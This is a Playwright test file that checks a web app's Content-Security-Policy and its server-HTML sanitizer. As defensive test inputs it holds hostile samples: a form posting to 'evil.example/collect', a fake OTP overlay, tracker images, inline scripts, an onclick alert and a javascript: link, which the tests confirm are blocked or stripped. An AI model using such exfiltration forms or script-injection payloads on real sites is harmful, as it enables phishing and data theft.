/*
 * Checks in a real browser that the Content-Security-Policy is in force without breaking the app,
 * and that HTML from the server is cut down to a few plain tags. The two policy tests install a
 * recorder before navigating and later read the violations it gathered. Features are driven
 * through hooks on window.__tavirel, so tests that use hooks after a load wait for them to appear
 * first.
 */
import { expect, test, type Page } from '@playwright/test'

/** Collects the page's Content-Security-Policy violations from its first script on. */
async function watchPolicy(page: Page) {
  // An init script runs before the page's own scripts on every navigation. The list therefore
  // starts empty with each document, and reading it covers only the page now open.
  await page.addInitScript(() => {
    const w = window as unknown as { __violations: string[] }
    w.__violations = []
    document.addEventListener('securitypolicyviolation', (e) =>
      w.__violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    )
  })
}
const violations = (page: Page) => page.evaluate(() => (window as any).__violations as string[])

test('the policy is on, in the page and in the headers alike; Lottie, SQLite and a capture work under it', async ({
  page,
}) => {
  await watchPolicy(page)
  const res = await page.goto('/')
  const header = res!.headers()['content-security-policy']
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(header).toBe(meta)
  // Maps each directive's name to its full text, so object-src leads to "object-src 'none'". It
  // relies on directives being separated by a semicolon and one space.
  const rules = new Map(header.split('; ').map((d) => [d.split(' ')[0], d] as const))
  // Scripts, workers and WebAssembly from the app alone, no inline script; no plug-ins, no forms.
  expect(rules.get('script-src')).toBe("script-src 'self' 'wasm-unsafe-eval'")
  expect(rules.get('worker-src')).toBe("worker-src 'self'")
  expect(rules.get('object-src')).toBe("object-src 'none'")
  expect(rules.get('form-action')).toBe("form-action 'none'")
  // The space after 'self' is deliberate: it matches only if another source follows, so a
  // directive with 'self' alone fails, as does a missing one.
  for (const d of ['connect-src', 'img-src', 'media-src', 'font-src'])
    expect(rules.get(d)).toContain(`'self' `)
  // The splash's animations are drawn by lottie-web.
  await expect(page.locator('[data-lottie="assets/json/SplashScreen.json"] svg')).toBeAttached()

  // The search-history database runs in its worker.
  await page.goto('/?testpage=shared-views')
  await expect(page.getByTestId('shadow-gallery')).toBeVisible()
  // A function cannot cross into the page, so the method name and its arguments travel as one
  // serialisable array and the call is made there.
  const db = (fn: string, ...args: unknown[]) =>
    page.evaluate(([f, a]) => (window as any).__tavirel.dbHelper[f as string](...(a as unknown[])), [
      fn,
      args,
    ] as const)
  await db('insertData', 'दिवाली ऑफर')
  expect(await db('fetchData')).toEqual(
    expect.arrayContaining([expect.objectContaining({ searchText: 'दिवाली ऑफर' })]),
  )

  // A poster is captured for its share page.
  await page.goto('/')
  await page.waitForFunction(() => (window as any).__tavirel?.posterShareFixture)
  // The hook is awaited for the object that holds openFixture; the capture then starts from the
  // visible Save poster button.
  await page.evaluate(async () => (await (window as any).__tavirel.posterShareFixture()).openFixture({}))
  await page.getByText('Save poster').click()
  await expect(page.getByTestId('screen-SharePageForEdit')).toBeVisible()
  await expect(page.getByTestId('share-preview-picture')).toBeVisible()
  expect(await violations(page)).toEqual([])
})

test('what the policy refuses: inline scripts, pictures of other hosts, form posts', async ({ page }) => {
  await watchPolicy(page)
  await page.goto('/')
  await expect(page.locator('[data-lottie="assets/json/SplashScreen.json"] svg')).toBeAttached()
  // Each attempt would leave a trace if allowed: the script sets a flag as soon as it is appended,
  // and submit() would navigate the page away.
  await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__inlineRan = true'
    document.body.append(s)
    const img = document.createElement('img')
    img.src = 'http://tracker.example/p.gif'
    document.body.append(img)
    const form = document.createElement('form')
    form.method = 'post'
    form.action = 'https://evil.example/collect'
    document.body.append(form)
    form.submit()
  })
  // Violation events arrive asynchronously, so they are polled for. The browser reports an inline
  // script under script-src-elem although the policy sets script-src. The refused form is checked
  // by the unchanged address instead.
  await expect
    .poll(() => violations(page))
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        expect.stringMatching(/^img-src http:\/\/tracker\.example/),
      ]),
    )
  expect(await page.evaluate(() => (window as any).__inlineRan)).toBeUndefined()
  // The page stayed: the post went nowhere.
  expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/$/)
})

test('server HTML keeps text formatting and https links and drops everything else', async ({ page }) => {
  await page.goto('/')
  await page.waitForFunction(() => (window as any).__tavirel?.serverHtml)
  // serverHtml() resolves to the cleaning function, which is applied inside the page because only
  // its string result can be returned.
  const clean = (html: unknown) =>
    page.evaluate(async (h) => (await (window as any).__tavirel.serverHtml())(h) as string, html)
  expect(
    await clean(
      '<p>Faster <b>posters</b>, <i>new</i> <strong>frames</strong> and <em>fonts</em><br>for Diwali</p>' +
        '<ul><li>एक</li><li>બે</li></ul><ol><li>three</li></ol><a href="https://tavirel.app/notes">Read more</a>',
    ),
  ).toBe(
    '<p>Faster <b>posters</b>, <i>new</i> <strong>frames</strong> and <em>fonts</em><br>for Diwali</p>' +
      '<ul><li>एक</li><li>બે</li></ul><ol><li>three</li></ol>' +
      '<a href="https://tavirel.app/notes" target="_blank" rel="noopener noreferrer">Read more</a>',
  )
  // The overlay goes together with its form's text, so no "Enter your OTP" or "Verify" is left
  // behind. The paragraph loses its attributes, and links that are not https keep their text but
  // lose their target.
  expect(
    await clean(
      '<div style="position:fixed;inset:0;background:#fff;z-index:99">' +
        '<form action="https://evil.example/collect" method="post">Enter your OTP<input name="otp">' +
        '<button>Verify</button></form></div>' +
        '<img src="http://tracker.example/p.gif"><img src="https://cdn.example/a.png">' +
        '<iframe src="https://evil.example"></iframe><script>window.x=1</script><style>p{}</style>' +
        '<p style="color:red" class="big" onclick="alert(1)">Update now</p>' +
        '<a href="http://plain.example">plain</a> <a href="javascript:alert(1)">script</a>',
    ),
  ).toBe('<p>Update now</p><a>plain</a> <a>script</a>')
  // Documents keep their headings down to the fourth level, without attributes.
  expect(
    await clean(
      '<h1 style="color:red" id="top">Privacy</h1><h2>Data</h2><h3>हिंदी</h3><h4>ગુજરાતી</h4><h5>Fine print</h5>',
    ),
  ).toBe('<h1>Privacy</h1><h2>Data</h2><h3>हिंदी</h3><h4>ગુજરાતી</h4>Fine print')
  // Values that are not strings must give no HTML and must not throw. Converting the object whose
  // toString is a number with String() would raise a TypeError.
  for (const v of [null, 42, { toString: 1 }, '']) expect(await clean(v)).toBe('')
})
